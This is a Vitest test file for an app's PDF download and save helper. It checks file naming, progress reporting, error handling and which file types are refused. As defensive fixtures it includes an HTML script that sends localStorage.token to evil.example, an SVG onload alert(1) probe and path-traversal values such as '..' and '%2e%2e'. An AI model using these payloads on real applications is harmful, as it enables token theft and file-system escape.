import { HttpResponse, http } from 'msw';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { server } from '#mocks/node';
import { installPlatform } from '../platform';
import { createMemoryPlatform } from '../platform/memory';
import { DocumentHelper, RefusedDocument, documentFileName } from './document_helper';

/**
 * The helper reaches this object through platform(), and the tests inspect the same object, so
 * both see the same files.
 */
let memory: ReturnType<typeof createMemoryPlatform>;

beforeEach(() => {
  memory = createMemoryPlatform();
  installPlatform(memory);
  // Each document put in place prints its path; this keeps the test output quiet.
  vi.spyOn(console, 'log').mockImplementation(() => undefined);
});

const pdfBytes = new TextEncoder().encode('%PDF-1.4 tiny');

/** `length` bytes of `fill` that begin as a PDF does. */
function pdfStart(length: number, fill: number): Uint8Array {
  const bytes = new Uint8Array(length).fill(fill);
  bytes.set(new TextEncoder().encode('%PDF-'));
  return bytes;
}

/**
 * Returns the live list of requested addresses. It is empty at first and fills as requests arrive,
 * so read it after the download has settled.
 */
function serveDocuments(status = 200) {
  const requests: string[] = [];
  server.use(
    http.get('https://files.example.com/*', ({ request }) => {
      requests.push(request.url);
      if (status !== 200) return HttpResponse.json({ message: 'Not found' }, { status });
      // The served type is deliberately general: a saved type of application/pdf can then only
      // come from the file extension.
      return new HttpResponse(pdfBytes, { headers: { 'Content-Type': 'application/octet-stream' } });
    }),
  );
  return requests;
}

/**
 * A missing file gives null here and makes the call throw, which fails the test that expected the
 * file.
 */
async function text(blob: Blob | null): Promise<string> {
  return new TextDecoder().decode(await blob!.arrayBuffer());
}

describe('DocumentHelper.loadAndSavePdfFromNetwork', () => {
  it('saves the body under the cleaned last path segment and opens it', async () => {
    const requests = serveDocuments();
    const helper = new DocumentHelper();

    const saved = await helper.loadAndSavePdfFromNetwork(
      'https://files.example.com/docs/my-doc%201.pdf?token=a-b#page=2',
    );

    // The part after "#" is removed before the request, while the query is sent as it stands.
    expect(requests).toEqual(['https://files.example.com/docs/my-doc%201.pdf?token=a-b']);
    // The path is not decoded before cleaning: "my-doc%201.pdf" loses its "-" and "%" but keeps
    // the 20, which gives "mydoc201.pdf".
    expect(saved.name).toBe('mydoc201.pdf');
    expect(saved.mimeType).toBe('application/pdf');
    // A single entry also shows that the temporary file was renamed and not copied.
    expect(memory.control.files().map((f) => `${f.folder}/${f.name}`)).toEqual(['lumarestDoc/mydoc201.pdf']);
    expect(await text(await memory.files.read('lumarestDoc', 'mydoc201.pdf'))).toBe('%PDF-1.4 tiny');

    await helper.openFile(saved);
    expect(memory.control.openedFiles()).toEqual([{ uri: saved.uri, mimeType: 'application/pdf' }]);
  });

  it('tells the progress of the download, chunk by chunk', async () => {
    const chunks = [pdfStart(600, 1), new Uint8Array(400).fill(2)];
    server.use(
      http.get('https://files.example.com/*', () => {
        const body = new ReadableStream<Uint8Array>({
          start(controller) {
            for (const chunk of chunks) controller.enqueue(chunk);
            controller.close();
          },
        });
        return new HttpResponse(body, {
          headers: { 'Content-Type': 'application/pdf', 'Content-Length': '1000' },
        });
      }),
    );
    const progress = vi.fn();

    const saved = await new DocumentHelper().loadAndSavePdfFromNetwork(
      'https://files.example.com/big.pdf',
      undefined,
      progress,
    );

    const seen = progress.mock.calls.map(([p]) => p as { bytes: number; total: number | null });
    expect(seen.at(-1)).toEqual({ bytes: 1000, total: 1000 });
    expect(seen.every((p, i) => i === 0 || p.bytes > seen[i - 1].bytes)).toBe(true);
    expect((await memory.files.read('lumarestDoc', saved.name))?.size).toBe(1000);
  });

  it('replaces an earlier file of the same name', async () => {
    serveDocuments();
    // The old file makes putInPlace take its removal step before the rename; the content read
    // below shows which of the two survived.
    await memory.files.write('lumarestDoc', 'report.pdf', new Blob(['old']));

    await new DocumentHelper().loadAndSavePdfFromNetwork('https://files.example.com/report.pdf');

    expect(memory.control.files().map((f) => f.name)).toEqual(['report.pdf']);
    expect(await text(await memory.files.read('lumarestDoc', 'report.pdf'))).toBe('%PDF-1.4 tiny');
  });

  // The server does send a JSON body with the 404, so the empty folder shows that an error body is
  // not kept as a document.
  it('fails on a 404 answer and writes nothing', async () => {
    const requests = serveDocuments(404);

    await expect(
      new DocumentHelper().loadAndSavePdfFromNetwork('https://files.example.com/docs/gone.pdf'),
    ).rejects.toThrow('statusCode: 404');

    expect(requests).toHaveLength(1);
    expect(memory.control.files()).toEqual([]);
  });

  // All six addresses fail while the default file name is worked out, before the download starts.
  // URL parsing resolves both parent forms away, so the first three leave an empty last segment,
  // which safeFileName refuses. The last three are stopped by the address check, for their scheme
  // or because they don't parse.
  it.each([
    ['a path ending in /..', 'https://files.example.com/docs/..'],
    ['an encoded parent segment', 'https://files.example.com/docs/%2e%2e'],
    ['a path ending in /', 'https://files.example.com/docs/'],
    ['plain http', 'http://files.example.com/docs/a.pdf'],
    ['another scheme', 'file:///sdcard/a.pdf'],
    ['no address at all', 'docs/a.pdf'],
  ])('refuses %s without fetching or writing', async (_, url) => {
    const fetchSpy = vi.spyOn(globalThis, 'fetch');

    await expect(new DocumentHelper().loadAndSavePdfFromNetwork(url)).rejects.toThrow();

    expect(fetchSpy).not.toHaveBeenCalled();
    expect(memory.control.files()).toEqual([]);
  });

  // Cleaning keeps dots, so ".." would come through unchanged; safeFileName refuses it explicitly,
  // and does so before anything is requested.
  it('refuses a given name that would leave the folder', async () => {
    serveDocuments();
    await expect(
      new DocumentHelper().loadAndSavePdfFromNetwork('https://files.example.com/a.pdf', '..'),
    ).rejects.toThrow();
    expect(memory.control.files()).toEqual([]);
  });

  // The original message must reach the caller: the helper removes the temporary file, ignores an
  // error from that removal and throws the first error again.
  it('leaves no partial file when the write fails', async () => {
    serveDocuments();
    memory.control.failFileWrites('No space left');

    await expect(
      new DocumentHelper().loadAndSavePdfFromNetwork('https://files.example.com/a.pdf'),
    ).rejects.toThrow('No space left');
    expect(memory.control.files()).toEqual([]);
  });
});

describe('documentFileName', () => {
  // The URL parser turns each space into "%20", and cleaning then drops the "%" and the brackets:
  // "week 2 (final)" becomes "week20220final". The query is not part of the path, and the case of
  // the extension is kept.
  it.each([
    ['https://h.example/a/b/lesson-1.pdf', 'lesson1.pdf'],
    ['https://h.example/x/%D9%85%D9%84%D9%81.pdf', 'D985D984D981.pdf'],
    ['https://h.example/x/week 2 (final).pdf', 'week20220final.pdf'],
    ['https://h.example/x/notes_v2.PDF?dl=1', 'notes_v2.PDF'],
  ])('%s is saved as %s', (url, name) => {
    expect(documentFileName(url)).toBe(name);
  });
});

describe('DocumentHelper.loadPdfFromNetwork', () => {
  // Headers are passed in by the caller, so a test decides whether the answer names its length.
  function serveChunks(chunks: Uint8Array[], headers: Record<string, string>, status = 200) {
    const requests: string[] = [];
    server.use(
      http.get('https://files.example.com/*', ({ request }) => {
        requests.push(request.url);
        const body = new ReadableStream<Uint8Array>({
          start(controller) {
            for (const chunk of chunks) controller.enqueue(chunk);
            controller.close();
          },
        });
        return new HttpResponse(body, { status, headers });
      }),
    );
    return requests;
  }

  it.each<[string, Record<string, string>, number | null]>([
    ['with a length', { 'Content-Type': 'application/pdf', 'Content-Length': '2048' }, 2048],
    ['without a length', { 'Content-Type': 'application/pdf' }, null],
  ])('hands back the bytes received %s, chunk by chunk, and keeps no file', async (_, headers, total) => {
    const chunks = [pdfStart(512, 7), new Uint8Array(1536).fill(9)];
    const requests = serveChunks(chunks, headers);
    const progress = vi.fn();

    const bytes = await new DocumentHelper().loadPdfFromNetwork(
      'https://files.example.com/lessons/5.pdf#page=3',
      progress,
    );

    expect(requests).toEqual(['https://files.example.com/lessons/5.pdf']);
    expect(bytes.length).toBe(2048);
    expect(new TextDecoder().decode(bytes.subarray(0, 5))).toBe('%PDF-');
    expect([bytes[5], bytes[511], bytes[512], bytes[2047]]).toEqual([7, 7, 9, 9]);
    expect(progress.mock.calls.map(([p]) => p)).toEqual([
      { bytes: 512, total },
      { bytes: 2048, total },
    ]);
    expect(memory.control.files()).toEqual([]);
  });

  it('fails on an answer outside 2xx and keeps no file', async () => {
    serveChunks([new TextEncoder().encode('{"message":"Not found"}')], {}, 404);
    await expect(
      new DocumentHelper().loadPdfFromNetwork('https://files.example.com/gone.pdf'),
    ).rejects.toThrow('statusCode: 404');
    expect(memory.control.files()).toEqual([]);
  });

  // No file name is derived from the address on this path, so it is the check at the start of
  // receive that rejects these before the downloader is called.
  it.each([
    ['plain http', 'http://files.example.com/a.pdf'],
    ['no scheme', 'files.example.com/a.pdf'],
  ])('refuses %s without fetching', async (_, url) => {
    const fetchSpy = vi.spyOn(globalThis, 'fetch');
    await expect(new DocumentHelper().loadPdfFromNetwork(url)).rejects.toThrow();
    expect(fetchSpy).not.toHaveBeenCalled();
  });
});

describe('the documents the app takes', () => {
  const bytes = (...parts: (string | number[])[]) =>
    Uint8Array.from(parts.flatMap((p) => (typeof p === 'string' ? [...new TextEncoder().encode(p)] : p)));
  const PDF = bytes('%PDF-1.7\n%\u00e2\u00e3\n1 0 obj');
  const PNG = bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], 'IHDR');
  const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0], 'JFIF');
  const GIF = bytes('GIF89a', [1, 0, 1, 0]);
  const WEBP = bytes('RIFF', [0x24, 0, 0, 0], 'WEBPVP8 ');
  const HTML = bytes('<!doctype html><script>fetch("//evil.example/?t="+localStorage.token)</script>');
  const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>');

  /** Serves `body` at every address of the documents host, under the type a server might claim. */
  function serve(body: Uint8Array, claimed: string) {
    server.use(
      http.get(
        'https://files.example.com/*',
        () => new HttpResponse(body.slice(), { headers: { 'Content-Type': claimed } }),
      ),
    );
  }

  it.each<[string, string, Uint8Array, string, { name: string; mimeType: string } | null]>([
    ['a PDF', 'notes.pdf', PDF, 'application/pdf', { name: 'notes.pdf', mimeType: 'application/pdf' }],
    ['a PNG', 'circuit.png', PNG, 'image/png', { name: 'circuit.png', mimeType: 'image/png' }],
    ['a JPEG', 'answer.jpeg', JPEG, 'image/jpeg', { name: 'answer.jpeg', mimeType: 'image/jpeg' }],
    ['a JPEG in capitals', 'scan.JPG', JPEG, '', { name: 'scan.jpg', mimeType: 'image/jpeg' }],
    ['a GIF', 'graph.gif', GIF, 'image/gif', { name: 'graph.gif', mimeType: 'image/gif' }],
    ['a WebP', 'board.webp', WEBP, 'image/webp', { name: 'board.webp', mimeType: 'image/webp' }],
    [
      'a PDF without an extension',
      'handout',
      PDF,
      'text/html',
      { name: 'handout.pdf', mimeType: 'application/pdf' },
    ],
    ['an HTML page named .pdf', 'summary.pdf', HTML, 'application/pdf', null],
    ['a PDF named .html', 'lesson.html', PDF, 'text/html', null],
    ['a PNG named .jpg', 'photo.jpg', PNG, 'image/jpeg', null],
    ['an SVG picture', 'diagram.svg', SVG, 'image/svg+xml', null],
    ['a text file', 'notes.txt', bytes('Chapter 1: forces and motion'), 'text/plain', null],
    ['a text file named .pdf', 'notes.pdf', bytes('%PDF'), 'application/pdf', null],
    ['an empty body', 'empty.pdf', new Uint8Array(0), 'application/pdf', null],
  ])('%s (%s) is saved as decided, or refused and nothing kept', async (_, name, body, claimed, expected) => {
    serve(body, claimed);
    const helper = new DocumentHelper();
    const saving = helper.loadAndSavePdfFromNetwork(`https://files.example.com/docs/${name}`);

    if (expected === null) {
      await expect(saving).rejects.toBeInstanceOf(RefusedDocument);
      expect(memory.control.files()).toEqual([]);
      return;
    }
    const saved = await saving;
    expect(saved).toMatchObject(expected);
    expect(memory.control.files().map((f) => [f.folder, f.name, f.size])).toEqual([
      ['lumarestDoc', expected.name, body.length],
    ]);
    const stored = await memory.files.read('lumarestDoc', expected.name);
    expect(new Uint8Array(await stored!.arrayBuffer())).toEqual(body);
    await helper.openFile(saved);
    expect(memory.control.openedFiles()).toEqual([{ uri: saved.uri, mimeType: expected.mimeType }]);
  });

  it.each<[string, string, Uint8Array, string | null]>([
    ['a PDF', 'notes.pdf', PDF, 'notes.pdf'],
    ['an HTML page named .pdf', 'notes.pdf', HTML, null],
    ['a PNG named .pdf', 'notes.pdf', PNG, null],
    ['a PDF named .html', 'lesson.html', PDF, null],
  ])('storing %s as %s writes it only when it is taken', async (_, name, body, savedAs) => {
    const storing = new DocumentHelper().storeFile(body.slice(), name);
    if (savedAs === null) await expect(storing).rejects.toBeInstanceOf(RefusedDocument);
    else expect((await storing).name).toBe(savedAs);
    expect(memory.control.files().map((f) => f.name)).toEqual(savedAs === null ? [] : [savedAs]);
  });

  it.each<[string, string, Uint8Array, boolean]>([
    ['a PDF', 'lesson.pdf', PDF, true],
    ['an HTML page named .pdf', 'lesson.pdf', HTML, false],
    ['a picture', 'lesson.png', PNG, false],
    ['a PDF named .html', 'lesson.html', PDF, false],
    ['an empty body', 'lesson.pdf', new Uint8Array(0), false],
  ])('the viewer takes %s (%s) only when it is a PDF', async (_, name, body, shown) => {
    serve(body, 'application/pdf');
    const showing = new DocumentHelper().loadPdfFromNetwork(`https://files.example.com/lessons/${name}`);
    if (shown) expect(await showing).toEqual(body);
    else await expect(showing).rejects.toBeInstanceOf(RefusedDocument);
    expect(memory.control.files()).toEqual([]);
  });
});
